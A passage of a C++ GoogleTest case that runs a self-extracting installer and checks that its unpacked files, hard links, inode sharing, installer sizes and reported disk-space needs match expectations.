    sizes[n++] = static_cast<off_t>(fs::file_size(inst));
    RunResult c = mk({"--check", inst});
    EXPECT_EQ(c.exitCode(), 0) << c.err;
    const std::string tmpdir = tmp / ("tmpdir" + std::string(row.what)), dest = tmpdir + ".dest";
    fs::create_directories(tmpdir);
    RunOptions o;
    o.setEnv["TMPDIR"] = tmpdir;
    o.setEnv["ZV_NOLINKS"] = "1";
    o.setEnv["ZV_SAVE_INSTALL"] = "1";
    o.setEnv["PATH"] = zvtest::kSysPath;
    o.unsetEnv = {"DISPLAY"};
    RunResult in = zvtest::run({inst, dest}, o);
    ASSERT_EQ(in.exitCode(), 0) << in.err;
    const std::string unpacked = zvtest::unpackDir(in.err);
    ASSERT_NE(unpacked, "") << in.err;
    EXPECT_EQ(readFile(dest + "/big4"), noise);
    struct stat first {};
    for (const char *name : {"lib/big", "lib/big2", "lib/big3", "big4"}) {
      SCOPED_TRACE(name);
      struct stat st;
      ASSERT_EQ(lstat((unpacked + "/zorvane/" + name).c_str(), &st), 0);
      EXPECT_TRUE(S_ISREG(st.st_mode));
      EXPECT_EQ(st.st_nlink, row.links);
      EXPECT_EQ(readFile(unpacked + "/zorvane/" + name), noise);
      if (first.st_ino == 0) {
        first = st;
      } else {
        EXPECT_EQ(st.st_ino == first.st_ino, row.links > 1);
      }
    }
  }
  // Three copies of 300,000 bytes that do not compress, against none.
  EXPECT_GT(sizes[0] - sizes[1], 3 * 290000) << sizes[0] << " against " << sizes[1];
  // The room the installer asks for: three copies of 74 blocks and their
  // inodes, against three links that take neither.
  EXPECT_EQ(recs[0].treeBlocks - recs[1].treeBlocks, 3u * 74) << recs[0].treeBlocks << " against " << recs[1].treeBlocks;
  EXPECT_EQ(recs[0].treeInodes - recs[1].treeInodes, 3u) << recs[0].treeInodes << " against " << recs[1].treeInodes;
}

